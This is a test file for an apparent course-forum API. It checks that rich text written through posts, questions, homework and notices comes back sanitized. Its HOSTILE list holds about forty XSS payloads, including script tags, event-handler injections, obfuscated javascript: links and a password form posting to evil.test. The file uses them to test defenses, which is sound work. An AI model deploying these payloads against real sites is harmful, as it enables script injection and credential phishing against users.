import { RICH_TEXT_TAGS } from '@kelvora/contract';
import { Parser } from 'htmlparser2';
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import { startServer, type TestServer } from '../test/harness.js';

// Whatever a writer sent, the API answers rich text fields in their cleaned form: another client of
// the API that shows them as HTML gets nothing active. Text without markup comes back as it was sent.

const HOSTILE: string[] = [
  '<script>alert(1)</script>正文',
  '<SCRIPT SRC=https://evil.test/x.js></SCRIPT>',
  '<img src=x onerror=alert(1)>',
  '<img src="https://evil.test/track.png">看图',
  '<img src="//evil.test/track.png">',
  '<img src="data:image/svg+xml;base64,PHN2Zz48L3N2Zz4=">',
  '<svg onload=alert(1)><circle r="1"/></svg>',
  '<math><mtext><table><mglyph><style><img src=x onerror=alert(1)>',
  '<iframe src="https://evil.test"></iframe>',
  '<iframe srcdoc="&lt;script&gt;alert(1)&lt;/script&gt;"></iframe>',
  '<object data="https://evil.test/x.swf"></object><embed src="https://evil.test/x.swf">',
  '<a href="javascript:alert(1)">点我</a>',
  '<a href="JaVaScRiPt&colon;alert(1)">点我</a>',
  '<a href="&#106;avascript:alert(1)">点我</a>',
  '<a href=" javascript:alert(1)">点我</a>',
  '<a href="data:text/html,&lt;script&gt;alert(1)&lt;/script&gt;">点我</a>',
  '<a href="vbscript:msgbox(1)">点我</a>',
  '<p style="position:fixed;inset:0;background:red">盖住屏幕</p>',
  '<style>body{display:none}</style>看不见',
  '<link rel="stylesheet" href="https://evil.test/x.css">',
  '<meta http-equiv="refresh" content="0;url=https://evil.test">',
  '<base href="https://evil.test/">',
  '<form action="https://evil.test"><input name="password"><button>登录</button></form>',
  '<body onload=alert(1)>',
  '<div onmouseover="alert(1)">悬停</div>',
  '<details open ontoggle=alert(1)>',
  '<video><source onerror="alert(1)"></video>',
  '<audio src=x onerror=alert(1)>',
  '<input autofocus onfocus=alert(1)>',
  '<select onfocus=alert(1) autofocus>',
  '<textarea onfocus=alert(1) autofocus>',
  '<marquee onstart=alert(1)>',
  '<noscript><p title="</noscript><img src=x onerror=alert(1)>">',
  '<template><script>alert(1)</script></template>',
  '<p id="x" class="y" data-a="1" aria-label="z">属性</p>',
  '"><script>alert(1)</script>',
  '<!--<img src=x onerror=alert(1)>-->注释',
  '<img src=x:alert(alt) onerror=eval(src) alt=0>',
  '<a href="https://a.test" target="_top">外链</a>',
];

const PLAIN: string[] = [
  '第一行\n第二行\n\n第四行',
  'Windows 的换行\r\n也要保留',
  '  前后的空格  ',
  'a < b && c > d，1<2',
  `引号 "双" 和 '单'`,
  '<<>> 不是标签',
  '价格 <100 元，数量 >5 件',
];

const ATTRIBUTES = new Set([
  'href',
  'title',
  'target',
  'rel',
  'src',
  'alt',
  'width',
  'height',
  'colspan',
  'rowspan',
  'start',
]);

/** What an HTML client would find active in an answer: tags, attributes and addresses beyond rich text. */
function hazards(html: string): string[] {
  const found: string[] = [];
  const parser = new Parser(
    {
      onopentag(name, attribs) {
        if (!RICH_TEXT_TAGS.includes(name)) found.push(`<${name}>`);
        for (const [attr, value] of Object.entries(attribs)) {
          if (!ATTRIBUTES.has(attr)) found.push(`${name}[${attr}]`);
          if (attr === 'href' && !/^(https?:|mailto:)/i.test(value)) found.push(`href=${value}`);
          if (attr === 'src' && (/^\s*[a-z][a-z\d+.-]*:/i.test(value) || /^\s*[/\\]{2}/.test(value)))
            found.push(`src=${value}`);
          if (attr === 'target' && value !== '_blank') found.push(`target=${value}`);
        }
      },
      oncomment() {
        found.push('comment');
      },
    },
    { decodeEntities: true, lowerCaseAttributeNames: true },
  );
  parser.write(html);
  parser.end();
  return found;
}

let s: TestServer;
let student: string;
let teacher: string;
beforeAll(async () => {
  s = await startServer();
  student = await s.login('2023001');
  teacher = await s.login('t1001');
});
afterAll(() => s.close());

/** Writes the text as each kind of post through the API, and reads each back as the API answers it. */
async function writtenAndRead(content: string): Promise<Record<string, unknown>> {
  const theme = (
    await s.post(
      'saveOrUpdateDiscuss',
      { userId: 2, userType: 0, courseId: 'LS-9101', bbsType: 'DISCUSS', status: 1, title: '主题', content },
      teacher,
    )
  ).json().obj as number;
  expect(theme).toEqual(expect.any(Number));
  const reply = await s.post(
    'saveBBSDiscussReply',
    { discussId: theme, userId: 1, userType: 1, content },
    student,
  );
  expect(reply.json().code).toBe(200);
  const question = (
    await s.post(
      'saveQuestion',
      {
        userId: 1,
        userType: 1,
        courseId: 'LS-9101',
        title: '问题',
        content,
        bbsType: 'ANSWERQUESTION',
        needTeacher: 'true',
      },
      student,
    )
  ).json().obj as number;
  expect(question).toEqual(expect.any(Number));
  const answer = await s.post(
    'saveBbsReply',
    { questionId: question, userId: 2, userType: 0, content },
    teacher,
  );
  expect(answer.json().code).toBe(200);

  const obj = async (path: string, params: Record<string, unknown>, cookie: string) =>
    (await s.get(path, params, cookie)).json().obj;
  const replies = await obj('getBBSDiscussReplys', { discussId: theme, pageNo: 1, pageSize: 20 }, student);
  const answers = await obj('getBBSAnswers', { questionId: question, pageNo: 1, pageSize: 20 }, student);
  return {
    theme: (await obj('getBBSDiscussDetail', { discussId: theme }, student)).content,
    reply: replies.at(-1).content,
    question: (await obj('getBBSQuestionDetail', { questionId: question, courseId: 'LS-9101' }, student))
      .content,
    answer: answers.at(-1).content,
  };
}

/** Stores the text where the data command puts it (homework, notices, introductions), and reads it back. */
async function importedAndRead(content: string): Promise<Record<string, unknown>> {
  const db = s.db.kysely;
  await db
    .updateTable('homework_question')
    .set({ content, reference_answer: content })
    .where('id', '=', 2)
    .execute();
  await db.updateTable('homework_answer').set({ answer: content }).where('question_id', '=', 2).execute();
  await db.updateTable('notice').set({ content }).execute();
  await db.updateTable('course').set({ mdrw: content, cksm: content }).where('id', '=', 2).execute();
  const obj = async (path: string, params: Record<string, unknown>, cookie: string) =>
    (await s.get(path, params, cookie)).json().obj;
  const list = await obj(
    'getHomeworkQuestionList',
    { userName: 't1001', courseCode: 'C0101', pageNo: 1, pageSize: 20 },
    teacher,
  );
  const detail = await obj(
    'getHomeworkQuestionDetail',
    { phaseQuestionID: 'PQ-C0101-2', homeworkQuestionsID: 2, pageNo: 1, pageSize: 1 },
    teacher,
  );
  const notices = await obj('getNotices', { userId: 1, userType: 1, pageNo: 1, pageSize: 1 }, student);
  const intro = await obj('getCourseIntroduction', { id: 2, userId: 2, userType: 0 }, teacher);
  return {
    homeworkList: list.QuestionList.find(
      (q: { HOMEWORKQUESTIONS_ID: number }) => q.HOMEWORKQUESTIONS_ID === 2,
    ).CONTENT,
    homeworkContent: detail.Content,
    homeworkReference: detail.QuestionAnswer,
    homeworkAnswer: detail.StudentAnswerList[0].ANSWER,
    notice: (await obj('getNoticeDetail', { id: notices[0].ID }, student)).CONTENT,
    introduction: intro.mdrw,
    introductionLast: intro.cksm,
  };
}

describe('rich text in API answers', () => {
  it.each(HOSTILE)('comes cleaned, whoever wrote it: %s', async (payload) => {
    const shown = { ...(await writtenAndRead(payload)), ...(await importedAndRead(payload)) };
    for (const [field, value] of Object.entries(shown)) {
      expect(typeof value, field).toBe('string');
      expect(hazards(value as string), `${field}: ${value}`).toEqual([]);
      expect(value, field).not.toBe(payload);
    }
  });

  it('keeps what may stay: text, links of the web and the server’s own pictures', async () => {
    const kept =
      '<p>一<b>粗</b><a href="https://a.test/x" target="_blank" rel="noopener noreferrer">链</a><img src="/static/images/course/math.svg" alt="图"></p>';
    for (const [field, value] of Object.entries({
      ...(await writtenAndRead(kept)),
      ...(await importedAndRead(kept)),
    }))
      expect(value, field).toBe(kept);
  });

  it.each(PLAIN)('leaves a text without markup byte for byte as written: %j', async (text) => {
    for (const [field, value] of Object.entries({
      ...(await writtenAndRead(text)),
      ...(await importedAndRead(text)),
    }))
      expect(value, field).toBe(text);
  });
});
